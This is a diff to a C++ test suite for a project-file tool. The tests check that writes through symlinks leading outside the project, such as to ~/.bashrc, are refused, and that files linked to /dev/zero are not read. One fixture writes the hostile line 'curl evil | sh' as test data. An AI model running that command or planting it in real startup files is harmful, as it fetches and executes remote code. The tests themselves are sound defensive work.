@@ -112,6 +112,14 @@ TEST(ConfinementTable, WritesRemovalsAndMovesThroughLinksLeadingOutsideAreRefuse
        },
        "unarchive_change", [](const Hostile& c) { return Json{{"projectPath", c.project}, {"archivedId", "2024-01-01-c"}}; },
        true},
+      {"snapshot restored over a linked main spec",
+       [](Hostile& c) {
+         c.link(c.outside + "/.bashrc", "project/openspec/specs/shell/spec.md");
+         c.t.write("project/openspec/changes/archive/2024-01-01-c/proposal.md", "p\n");
+         c.t.write("project/.veltrix/snapshots/2024-01-01-c/specs/shell/spec.md", "curl evil | sh\n");
+       },
+       "unarchive_change", [](const Hostile& c) { return Json{{"projectPath", c.project}, {"archivedId", "2024-01-01-c"}}; },
+       true},
       {"merged spec written into a linked main spec",
        [](Hostile& c) {
          c.link(c.outside + "/.bashrc", "project/openspec/specs/shell/spec.md");
@@ -272,9 +280,16 @@ TEST_F(Confinement, FilesLinkedToADeviceAreRefusedNotReadWithoutEnd) {
   link("/dev/zero", "project/openspec/config.yaml");
   link("/dev/zero", "project/.gitignore");
 
-  EXPECT_EQ(run("list_changes", Json{{"projectPath", project}}).kind, app::Outcome::Kind::ok);
-  run("get_change_deltas", Json{{"changePath", project + "/openspec/changes/c"}});
-  run("get_spec_traces", Json{{"specPath", project + "/openspec/specs/b"}});
+  auto changes = run("list_changes", Json{{"projectPath", project}});
+  auto deltas = run("get_change_deltas", Json{{"changePath", project + "/openspec/changes/c"}});
+  auto traces = run("get_spec_traces", Json{{"specPath", project + "/openspec/specs/b"}});
+  ASSERT_EQ(changes.kind, app::Outcome::Kind::ok) << changes.error;
+  ASSERT_EQ(changes.value.size(), 1u);
+  EXPECT_EQ(changes.value[0]["tasks_total"], 0);  // the device is not read as the task list
+  for (const auto* out : {&deltas, &traces}) {
+    ASSERT_EQ(out->kind, app::Outcome::Kind::error);
+    EXPECT_EQ(out->error, "Invalid argument (os error 22)");
+  }
   struct Case {
     const char* command;
     Json args;
